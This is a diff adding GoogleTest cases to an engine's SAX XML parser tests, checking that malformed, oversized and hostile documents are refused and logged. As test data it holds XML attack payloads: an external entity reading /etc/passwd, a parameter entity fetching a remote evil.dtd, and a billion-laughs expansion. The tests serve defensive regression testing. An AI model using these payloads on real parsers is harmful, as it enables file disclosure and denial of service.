@@ -2,6 +2,7 @@
 #include <gtest/gtest.h>
 
 #include "engine/io/sax_parser.h"
+#include "engine/io/xml_safety.h"
 #include "engine/testing/headless_engine.h"
 #include "tests/engine/support/temp_assets.h"
 
@@ -103,6 +104,63 @@ TEST_F(SaxParserTest, OnlyUtf8IsAccepted) {
     SaxParser parser;
     EXPECT_TRUE(parser.init("UTF-8"));
     EXPECT_FALSE(parser.init("UTF-16"));
+}
+
+TEST_F(SaxParserTest, BadInputIsLoggedWithTheFileNameAndKeepsWhatCameBeforeTheFault) {
+    testing::TempAssets assets;
+    engine.setAssetsRoot(assets.root());
+    // A real DTD on disk that would declare the entity, were it ever loaded.
+    std::string dtd = assets.write("evil.dtd", "<!ENTITY undefined \"LEAKED\">");
+    struct Case {
+        const char* label;
+        const char* file;
+        std::string content;
+        bool missing;
+        const char* expectedLog;
+        std::vector<std::string> expectedEvents;
+    } cases[] = {
+        {"missing", "absent.xml", "", true, "cannot read the file", {}},
+        {"empty", "empty.xml", "", false, "empty document", {}},
+        {"not XML", "words.xml", "splash on, adverts off", false, "not well-formed", {}},
+        {"truncated", "cut.xml", "<config><splash>1</splash><ads>", false, "not well-formed",
+         {"<config>", "<splash>", "text:1", "</splash>", "<ads>"}},
+        {"external entity", "xxe.xml",
+         "<?xml version=\"1.0\"?><!DOCTYPE c [<!ENTITY x SYSTEM \"file:///etc/passwd\">]><c>&x;</c>", false,
+         "entity declarations are refused", {}},
+        {"external parameter entity", "xxe-param.xml",
+         "<?xml version=\"1.0\"?><!DOCTYPE c [<!ENTITY % p SYSTEM \"http://example.invalid/evil.dtd\"> %p;]><c/>",
+         false, "entity declarations are refused", {}},
+        {"external DTD is never fetched", "dtd.xml",
+         "<?xml version=\"1.0\"?><!DOCTYPE c SYSTEM \"file://" + dtd + "\"><c>&undefined;</c>", false,
+         "dtd.xml", {"<c>"}},
+        {"billion laughs", "lol.xml",
+         "<?xml version=\"1.0\"?><!DOCTYPE l [<!ENTITY a \"aaaaaaaaaa\">"
+         "<!ENTITY b \"&a;&a;&a;&a;&a;&a;&a;&a;&a;&a;\"><!ENTITY c \"&b;&b;&b;&b;&b;&b;&b;&b;&b;&b;\">]><l>&c;</l>",
+         false, "entity declarations are refused", {}},
+        {"over the size bound", "huge.xml", "<c>" + std::string(kMaxXmlBytes, ' ') + "</c>", false, "huge.xml", {}},
+    };
+    for (const Case& c : cases) {
+        if (!c.missing) assets.write(c.file, c.content);
+        LogCapture log;
+        Recorder recorder;
+        SaxParser parser;
+        parser.setDelegator(&recorder);
+        EXPECT_FALSE(parser.parse(c.file)) << c.label;
+        EXPECT_FALSE(parser.lastError().empty()) << c.label;
+        EXPECT_EQ(recorder.events, c.expectedEvents) << c.label;
+        EXPECT_TRUE(log.contains(c.file)) << c.label << "\n" << log.dump();
+        EXPECT_TRUE(log.contains(c.expectedLog)) << c.label << "\n" << log.dump();
+    }
+}
+
+TEST_F(SaxParserTest, ADocumentJustUnderTheSizeBoundIsRead) {
+    std::string doc = "<c>" + std::string(kMaxXmlBytes - 7, ' ') + "</c>";
+    ASSERT_EQ(doc.size(), kMaxXmlBytes);
+    Recorder recorder;
+    SaxParser parser;
+    parser.setDelegator(&recorder);
+    EXPECT_TRUE(parser.parse(doc.data(), doc.size(), "big"));
+    EXPECT_EQ(recorder.events.front(), "<c>");
 }
 
 }  // namespace
